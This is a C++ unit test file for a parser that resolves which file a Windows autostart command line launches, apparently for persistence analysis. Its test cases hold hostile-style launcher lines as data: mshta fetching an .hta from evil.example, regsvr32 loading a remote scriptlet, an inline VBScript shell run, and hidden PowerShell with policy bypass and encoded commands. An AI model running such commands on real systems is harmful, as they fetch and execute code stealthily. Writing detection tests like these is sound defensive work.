// The file an autostart command line starts, resolved against a made-up system.
#include "util/uCommandFile.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "util/uText.h"

namespace {

const char* const kFiles[] = {
    "C:\\Windows\\system32\\rundll32.exe",
    "C:\\Windows\\system32\\regsvr32.exe",
    "C:\\Windows\\system32\\cmd.exe",
    "C:\\Windows\\system32\\wscript.exe",
    "C:\\Windows\\system32\\cscript.exe",
    "C:\\Windows\\system32\\mshta.exe",
    "C:\\Windows\\system32\\shell32.dll",
    "C:\\Windows\\system32\\scrobj.dll",
    "C:\\Windows\\system32\\notepad.exe",
    "C:\\Windows\\system32\\helper.vbs",
    "C:\\Windows\\system32\\wbem\\wmiprvse.exe",
    "C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe",
    "C:\\Windows\\notepad.exe",  // behind the system folder's in the search path
    "C:\\Windows\\explorer.exe",
    "C:\\Program Files\\PowerShell\\7\\pwsh.exe",
    "C:\\Program Files\\Vendor App\\app.exe",
    "C:\\Program Files\\Vendor App\\helper.dll",
    "C:\\Program Files\\Vendor App\\start.cmd",
    "C:\\Old Tools\\tool.exe",
    "C:\\Old.exe",  // what CreateProcess finds first for an unquoted "C:\Old Tools\tool.exe"
    "C:\\Users\\me\\AppData\\Roaming\\evil\\drop.exe",
    "C:\\Users\\me\\AppData\\Roaming\\evil\\run.vbs",
    "C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1",
    "C:\\Users\\me\\AppData\\Roaming\\evil\\page.hta",
    "C:\\Users\\me\\AppData\\Roaming\\evil\\lib.dll",
};

const std::string kLongValue(1000, 'v');

// A made-up system: files compared without case, a few variables, the usual
// two search folders. Counts the existence checks it is asked for. An empty
// one has the folders and variables but no files.
class TFakeSystem {
 public:
  explicit TFakeSystem(bool withFiles = true) {
    if (!withFiles) return;
    for (const char* file : kFiles) files_.insert(LowerCaseAscii(file));
  }

  TCommandEnvironment Environment() {
    TCommandEnvironment env;
    env.FileExists = [this](const std::string& path) {
      ++existsCalls;
      longestAsked = std::max(longestAsked, path.size());
      if (asked.size() < kAskedKept) asked.push_back(path);
      return files_.count(LowerCaseAscii(path)) > 0;
    };
    env.Variable = [](std::string_view name) -> std::optional<std::string> {
      static const std::map<std::string, std::string> variables = {
          {"systemroot", "C:\\Windows"},
          {"windir", "C:\\Windows"},
          {"programfiles", "C:\\Program Files"},
          {"appdata", "C:\\Users\\me\\AppData\\Roaming"},
          {"long", kLongValue},
      };
      const auto found = variables.find(LowerCaseAscii(name));
      if (found == variables.end()) return std::nullopt;
      return found->second;
    };
    env.SearchPath = {"C:\\Windows\\system32", "C:\\Windows"};
    return env;
  }

  static constexpr std::size_t kAskedKept = 100;
  std::size_t existsCalls = 0;
  std::size_t longestAsked = 0;
  std::vector<std::string> asked;  // the first kAskedKept

 private:
  std::set<std::string> files_;
};

// The most existence checks for one name with the fake's two search folders:
// as written and with an extension, here and in each folder.
constexpr std::size_t kChecksPerName = 2 + 2 * 2;
constexpr std::size_t kChecksPerPass = kMaxCommandPrefixes * kChecksPerName;
constexpr std::size_t kChecksPerLine = (kMaxCommandHostDepth + 1) * (kMaxCommandPrefixes + 1) * kChecksPerName;

}  // namespace

TEST(CommandFile, VariablesExpandAsTheSystemExpandsThem) {
  TFakeSystem system;
  const TCommandEnvironment env = system.Environment();
  struct Case { const char* text; const char* expected; };
  const Case cases[] = {
      {"%SystemRoot%\\system32\\x.exe", "C:\\Windows\\system32\\x.exe"},
      {"%systemroot%\\x", "C:\\Windows\\x"},  // names in any case
      {"%WINDIR%;%ProgramFiles%", "C:\\Windows;C:\\Program Files"},
      {"%ProgramFiles%%APPDATA%", "C:\\Program FilesC:\\Users\\me\\AppData\\Roaming"},
      {"%NOPE%\\x.exe", "%NOPE%\\x.exe"},                // unknown: as written
      {"%NOPE%windir%\\x", "%NOPEC:\\Windows\\x"},       // the unknown name's closing sign opens the next
      {"%windir", "%windir"},                            // unterminated
      {"a%b", "a%b"},
      {"100%%", "100%%"},
      {"%%", "%%"},
      {"%%windir%", "%C:\\Windows"},
      {"%%APPDATA%%", "%C:\\Users\\me\\AppData\\Roaming%"},
      {"", ""},
      {"no references", "no references"},
  };
  for (const Case& c : cases) EXPECT_EQ(ExpandCommandVariables(c.text, env), c.expected) << c.text;

  // Without a variable callback nothing is set.
  EXPECT_EQ(ExpandCommandVariables("%windir%\\x", TCommandEnvironment{}), "%windir%\\x");
}

TEST(CommandFile, ExpansionStopsGrowingAtItsCap) {
  TFakeSystem system;
  const TCommandEnvironment env = system.Environment();
  std::string text;
  for (int i = 0; i < 200; ++i) text += "%long%";  // 200 KB if every reference were expanded
  const std::string expanded = ExpandCommandVariables(text, env);
  EXPECT_LE(expanded.size(), text.size() + kMaxCommandExpansionGrowth);
  EXPECT_TRUE(expanded.starts_with(kLongValue + kLongValue));
  EXPECT_TRUE(expanded.ends_with("%long%%long%"));  // the later ones as written
}

TEST(CommandFile, EachLineNamesTheFileItStarts) {
  struct Case {
    const char* line;
    const char* file;
    const char* host;
    bool exists;
  };
  const Case cases[] = {
      // Quoted: the quoted text, whatever follows.
      {"\"C:\\Program Files\\Vendor App\\app.exe\" /min", "C:\\Program Files\\Vendor App\\app.exe", "", true},
      {"\"C:\\Program Files\\Vendor App\\gone.exe\" /min", "C:\\Program Files\\Vendor App\\gone.exe", "", false},
      {"\"C:\\Program Files\\Vendor App\\app", "C:\\Program Files\\Vendor App\\app.exe", "", true},  // unclosed
      {"\"notepad.exe\" x.txt", "C:\\Windows\\system32\\notepad.exe", "", true},
      {"\"\" notepad", "C:\\Windows\\system32\\notepad.exe", "", true},  // a leading empty pair names nothing

      // Unquoted with blanks: prefixes shortest first, as CreateProcess tries them.
      {"C:\\Program Files\\Vendor App\\app.exe /min", "C:\\Program Files\\Vendor App\\app.exe", "", true},
      {"c:\\program files\\vendor app\\APP -x", "c:\\program files\\vendor app\\APP.exe", "", true},
      {"C:\\Program Files\\Vendor App\\app.exe", "C:\\Program Files\\Vendor App\\app.exe", "", true},
      {"C:\\Old Tools\\tool.exe /x", "C:\\Old.exe", "", true},
      // None exists: the shortest prefix ending in a file's extension, else the first word.
      {"C:\\Program Files\\Gone App\\run.exe /x y.exe", "C:\\Program Files\\Gone App\\run.exe", "", false},
      {"C:\\Gone Dir\\Tool.SCR /s", "C:\\Gone Dir\\Tool.SCR", "", false},
      {"C:\\Gone\\tool arg", "C:\\Gone\\tool", "", false},
      // Never past a word that cannot go on with a name: a switch, a path of its own.
      {"C:\\Gone\\tool /x y.exe", "C:\\Gone\\tool", "", false},
      {"C:\\Gone\\tool -x y.exe", "C:\\Gone\\tool", "", false},
      {"C:\\Gone\\tool C:\\Other\\x.exe", "C:\\Gone\\tool", "", false},
      {"C:\\Gone\\tool \\\\server\\x.exe", "C:\\Gone\\tool", "", false},
      {"C:\\Gone\\tool \"x y\" z.exe", "C:\\Gone\\tool", "", false},
      {"C:\\Gone App - Copy\\x.exe /q", "C:\\Gone App - Copy\\x.exe", "", false},

      // Variables, in either kind of value, in any case.
      {"%ProgramFiles%\\Vendor App\\app.exe -q", "C:\\Program Files\\Vendor App\\app.exe", "", true},
      {"\"%appdata%\\evil\\drop.exe\" -run", "C:\\Users\\me\\AppData\\Roaming\\evil\\drop.exe", "", true},
      {"%NOPE%\\drop.exe", "%NOPE%\\drop.exe", "", false},
      {"%APPDATA%\\evil\\drop", "C:\\Users\\me\\AppData\\Roaming\\evil\\drop.exe", "", true},

      // Relative names through the search path, its folders in order.
      {"notepad.exe", "C:\\Windows\\system32\\notepad.exe", "", true},
      {"NOTEPAD /p x.txt", "C:\\Windows\\system32\\NOTEPAD.exe", "", true},
      {"explorer", "C:\\Windows\\explorer.exe", "", true},
      {"wbem\\wmiprvse.exe -Embedding", "C:\\Windows\\system32\\wbem\\wmiprvse.exe", "", true},
      {"ghost.exe /x", "ghost.exe", "", false},

      // rundll32: the library before the comma.
      {"rundll32.exe shell32.dll,Control_RunDLL desk.cpl", "C:\\Windows\\system32\\shell32.dll",
       "C:\\Windows\\system32\\rundll32.exe", true},
      {"RUNDLL32.EXE \"%APPDATA%\\evil\\lib.dll\",Start", "C:\\Users\\me\\AppData\\Roaming\\evil\\lib.dll",
       "C:\\Windows\\system32\\RUNDLL32.EXE", true},
      {"%SystemRoot%\\system32\\rundll32.exe C:\\Program Files\\Vendor App\\helper.dll,Run now",
       "C:\\Program Files\\Vendor App\\helper.dll", "C:\\Windows\\system32\\rundll32.exe", true},
      {"rundll32 \"C:\\Program Files\\Vendor App\\helper.dll,Run x\"", "C:\\Program Files\\Vendor App\\helper.dll",
       "C:\\Windows\\system32\\rundll32.exe", true},
      {"rundll32 shell32,#12", "C:\\Windows\\system32\\shell32.dll", "C:\\Windows\\system32\\rundll32.exe", true},
      {"rundll32 C:\\Users\\me\\AppData\\Roaming\\evil\\lib.dll Start",
       "C:\\Users\\me\\AppData\\Roaming\\evil\\lib.dll", "C:\\Windows\\system32\\rundll32.exe", true},
      {"rundll32 C:\\Gone Dir\\x.dll,Start", "C:\\Gone Dir\\x.dll", "C:\\Windows\\system32\\rundll32.exe", false},
      {"rundll32", "C:\\Windows\\system32\\rundll32.exe", "", true},

      // regsvr32: switches in any order, with / or -.
      {"regsvr32 /s /n /i:\"http://x/y z.sct\" scrobj.dll", "C:\\Windows\\system32\\scrobj.dll",
       "C:\\Windows\\system32\\regsvr32.exe", true},
      {"regsvr32.exe -u -s \"C:\\Program Files\\Vendor App\\helper.dll\"", "C:\\Program Files\\Vendor App\\helper.dll",
       "C:\\Windows\\system32\\regsvr32.exe", true},
      {"Regsvr32 /S C:\\Program Files\\Vendor App\\helper.dll", "C:\\Program Files\\Vendor App\\helper.dll",
       "C:\\Windows\\system32\\Regsvr32.exe", true},
      {"regsvr32 /s", "C:\\Windows\\system32\\regsvr32.exe", "", true},

      // cmd: the command's own file, hosts and all.
      {"cmd /c %APPDATA%\\evil\\drop.exe", "C:\\Users\\me\\AppData\\Roaming\\evil\\drop.exe",
       "C:\\Windows\\system32\\cmd.exe", true},
      {"cmd.exe /q /d /c \"\"C:\\Program Files\\Vendor App\\app.exe\" /min\"", "C:\\Program Files\\Vendor App\\app.exe",
       "C:\\Windows\\system32\\cmd.exe", true},
      {"cmd /c \"C:\\Program Files\\Vendor App\\start.cmd\"", "C:\\Program Files\\Vendor App\\start.cmd",
       "C:\\Windows\\system32\\cmd.exe", true},
      // The quotes stay only around a program's name, and never with /S.
      {"cmd /c \"notepad.exe x.txt\"", "C:\\Windows\\system32\\notepad.exe", "C:\\Windows\\system32\\cmd.exe", true},
      {"cmd /s /c \"C:\\Program Files\\Vendor App\\start.cmd\"", "C:\\Program Files\\Vendor App\\start.cmd",
       "C:\\Windows\\system32\\cmd.exe", true},
      {"cmd /c\"notepad.exe\"", "C:\\Windows\\system32\\notepad.exe", "C:\\Windows\\system32\\cmd.exe", true},
      // cmd strips the first and the last quote of these, and fails on them too.
      {"cmd /c \"C:\\Program Files\\Vendor App\\app.exe\" \"arg\"", "C:\\Program", "C:\\Windows\\system32\\cmd.exe",
       false},
      {"cmd /c start \"\" /min %APPDATA%\\evil\\drop.exe", "C:\\Users\\me\\AppData\\Roaming\\evil\\drop.exe",
       "C:\\Windows\\system32\\cmd.exe", true},
      {"CMD /K START \"A title\" /D C:\\Temp /wait notepad.exe", "C:\\Windows\\system32\\notepad.exe",
       "C:\\Windows\\system32\\CMD.exe", true},
      {"cmd /c notepad.exe&explorer.exe", "C:\\Windows\\system32\\notepad.exe", "C:\\Windows\\system32\\cmd.exe", true},
      {"cmd /c notepad.exe >nul 2>&1", "C:\\Windows\\system32\\notepad.exe", "C:\\Windows\\system32\\cmd.exe", true},
      {"cmd /c rundll32 shell32.dll,Control_RunDLL", "C:\\Windows\\system32\\shell32.dll",
       "C:\\Windows\\system32\\rundll32.exe", true},  // the innermost host runs it
      {"cmd /c cmd /c cmd /c cmd /c notepad.exe", "C:\\Windows\\system32\\notepad.exe",
       "C:\\Windows\\system32\\cmd.exe", true},
      {"cmd /c cmd /c cmd /c cmd /c cmd /c notepad.exe", "C:\\Windows\\system32\\cmd.exe",
       "C:\\Windows\\system32\\cmd.exe", true},  // deeper than the bound: the innermost cmd
      {"cmd /c", "C:\\Windows\\system32\\cmd.exe", "", true},
      {"cmd /c start \"\"", "C:\\Windows\\system32\\cmd.exe", "", true},
      {"cmd", "C:\\Windows\\system32\\cmd.exe", "", true},

      // PowerShell: the -File script; an inline command leaves the host.
      {"%SystemRoot%\\system32\\WindowsPowerShell\\v1.0\\powershell.exe -NoProfile -WindowStyle Hidden "
       "-ExecutionPolicy Bypass -File %APPDATA%\\evil\\job.ps1 -x 1",
       "C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1",
       "C:\\Windows\\system32\\WindowsPowerShell\\v1.0\\powershell.exe", true},
      {"PowerShell -nop -w hidden -ep bypass -f \"C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1\"",
       "C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1", "PowerShell", true},
      {"powershell.exe -ExecutionPolicy -File x.ps1", "powershell.exe", "", false},  // "-File" is the policy's value
      {"powershell.exe -FILE helper.vbs", "C:\\Windows\\system32\\helper.vbs", "powershell.exe", true},
      {"powershell -Command \"& {iwr x}\"", "powershell", "", false},
      {"powershell -c C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1", "powershell", "", false},
      {"powershell -enc SQBFAFgA", "powershell", "", false},
      {"powershell -e SQBFAFgA", "powershell", "", false},
      {"powershell -NoLogo", "powershell", "", false},
      {"powershell C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1", "powershell", "", false},  // a command
      {"\"C:\\Program Files\\PowerShell\\7\\pwsh.exe\" -NoLogo \"C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1\"",
       "C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1", "C:\\Program Files\\PowerShell\\7\\pwsh.exe", true},
      {"pwsh -i -File C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1", "C:\\Users\\me\\AppData\\Roaming\\evil\\job.ps1",
       "pwsh", true},

      // Script hosts: their own options have two slashes.
      {"wscript.exe //B //Nologo \"%APPDATA%\\evil\\run.vbs\" /arg", "C:\\Users\\me\\AppData\\Roaming\\evil\\run.vbs",
       "C:\\Windows\\system32\\wscript.exe", true},
      {"CScript //E:vbscript helper.vbs", "C:\\Windows\\system32\\helper.vbs", "C:\\Windows\\system32\\CScript.exe",
       true},
      {"wscript gone.vbs", "gone.vbs", "C:\\Windows\\system32\\wscript.exe", false},
      {"wscript //B", "C:\\Windows\\system32\\wscript.exe", "", true},

      // mshta: an application file, or a URL that leaves mshta itself.
      {"mshta.exe \"%APPDATA%\\evil\\page.hta\"", "C:\\Users\\me\\AppData\\Roaming\\evil\\page.hta",
       "C:\\Windows\\system32\\mshta.exe", true},
      {"mshta C:\\Users\\me\\AppData\\Roaming\\evil\\page.hta", "C:\\Users\\me\\AppData\\Roaming\\evil\\page.hta",
       "C:\\Windows\\system32\\mshta.exe", true},
      {"mshta http://evil.example/x.hta", "C:\\Windows\\system32\\mshta.exe", "", true},
      {"MSHTA.EXE vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"x\"\"\")(window.close)",
       "C:\\Windows\\system32\\MSHTA.EXE", "", true},
      {"mshta javascript:a=1", "C:\\Windows\\system32\\mshta.exe", "", true},
      {"mshta \"about:<script>x</script>\"", "C:\\Windows\\system32\\mshta.exe", "", true},

      // Nothing to start.
      {"", "", "", false},
      {"  \t\r\n ", "", "", false},
      {"\"\"", "", "", false},
  };
  for (const Case& c : cases) {
    TFakeSystem system;
    const TCommandFile resolved = ResolveCommandFile(c.line, system.Environment());
    EXPECT_EQ(resolved.File, c.file) << c.line;
    EXPECT_EQ(resolved.Host, c.host) << c.line;
    EXPECT_EQ(resolved.Exists, c.exists) << c.line;
  }
}

TEST(CommandFile, AZeroByteEndsTheLine) {
  using namespace std::string_literals;
  struct Case { std::string line; const char* file; };
  const Case cases[] = {
      {"notepad.exe\0C:\\evil.exe"s, "C:\\Windows\\system32\\notepad.exe"},
      {"rundll32 shell32.dll\0,x lib.dll"s, "C:\\Windows\\system32\\shell32.dll"},
      {"\0notepad.exe"s, ""},
  };
  for (const Case& c : cases) {
    TFakeSystem system;
    EXPECT_EQ(ResolveCommandFile(c.line, system.Environment()).File, c.file);
  }
}

// Without callbacks nothing exists and nothing is set: the names as written.
TEST(CommandFile, AnEmptyEnvironmentLeavesNamesAsWritten) {
  struct Case { const char* line; const char* file; const char* host; };
  const Case cases[] = {
      {"%SystemRoot%\\notepad.exe /x", "%SystemRoot%\\notepad.exe", ""},
      {"C:\\Program Files\\Vendor App\\app.exe /min", "C:\\Program Files\\Vendor App\\app.exe", ""},
      {"rundll32 x.dll,Entry", "x.dll", "rundll32"},
      {"cmd /c start \"\" y.exe", "y.exe", "cmd"},
  };
  for (const Case& c : cases) {
    const TCommandFile resolved = ResolveCommandFile(c.line, TCommandEnvironment{});
    EXPECT_EQ(resolved.File, c.file) << c.line;
    EXPECT_EQ(resolved.Host, c.host) << c.line;
    EXPECT_FALSE(resolved.Exists) << c.line;
  }
}

// Hostile lines cost a bounded number of existence checks, none of them for a
// name CreateProcess could not take. Relative words cost the most: each prefix
// is looked for in every search folder, with and without ".exe".
TEST(CommandFile, WorkIsBoundedOnHostileLines) {
  std::string manyWords = "a";
  for (int i = 0; i < 500000; ++i) manyWords += " b";
  const std::string blankRun = "x" + std::string(1 << 20, ' ') + "y.exe";
  const std::string longWord = "C:\\" + std::string(40000, 'a') + ".exe arg";
  const std::string longRelativeWord = std::string(40000, 'a') + " b";
  // Short enough to try as written, too long once a folder or ".exe" is added.
  const std::string nearCapWord = std::string(kMaxCommandCandidateLength - 2, 'a') + " b";
  const std::string longQuoted = "\"C:\\" + std::string(40000, 'a') + ".exe\" arg";
  std::string nestedCmd;
  for (int i = 0; i < 10; ++i) nestedCmd += "cmd /c ";
  nestedCmd += manyWords;
  const std::string rundllWords = "rundll32 " + manyWords;

  struct Case {
    const std::string* line;
    bool withFiles;
    std::size_t maxChecks;
  };
  const Case cases[] = {
      {&manyWords, true, kChecksPerPass},
      {&blankRun, true, kChecksPerPass},
      {&longWord, true, kChecksPerPass},
      {&longRelativeWord, true, kChecksPerPass},
      {&nearCapWord, true, kChecksPerPass},
      {&longQuoted, true, kChecksPerPass},
      {&rundllWords, true, 2 * kChecksPerPass},
      // No cmd to be found: every level tries all its prefixes before it falls
      // back on the first word, and the host is unwrapped all the same.
      {&nestedCmd, false, kChecksPerLine},
      {&nestedCmd, true, kChecksPerLine},
  };
  for (const Case& c : cases) {
    TFakeSystem system(c.withFiles);
    const TCommandFile resolved = ResolveCommandFile(*c.line, system.Environment());
    EXPECT_LE(system.existsCalls, c.maxChecks) << c.line->substr(0, 40);
    EXPECT_LE(system.longestAsked, kMaxCommandCandidateLength) << c.line->substr(0, 40);
  }
  // A first word too long to try is still the name the line means.
  TFakeSystem system;
  EXPECT_EQ(ResolveCommandFile(longWord, system.Environment()).File, longWord.substr(0, longWord.size() - 4));
  // Each level of cmd costs its full pass: the bound is not slack.
  TFakeSystem empty(false);
  ResolveCommandFile(nestedCmd, empty.Environment());
  EXPECT_GT(empty.existsCalls, kMaxCommandHostDepth * kChecksPerPass);
}

// A name with a drive or a leading backslash is where it says: the search
// folders are never asked about it, whatever is found there.
TEST(CommandFile, RootedNamesAreNeverLookedForInTheSearchPath) {
  const char* const lines[] = {"\\notepad.exe /x", "D:notepad.exe", "\\\\server\\share\\notepad",
                               "\"C:\\Gone\\notepad.exe\"", "rundll32 D:shell32.dll,Entry"};
  for (const char* line : lines) {
    TFakeSystem system;
    ResolveCommandFile(line, system.Environment());
    for (const std::string& path : system.asked) {
      if (path.starts_with("C:\\Windows\\system32\\rundll32")) continue;  // the host itself
      EXPECT_FALSE(path.starts_with("C:\\Windows\\")) << line << ": " << path;
    }
  }
}
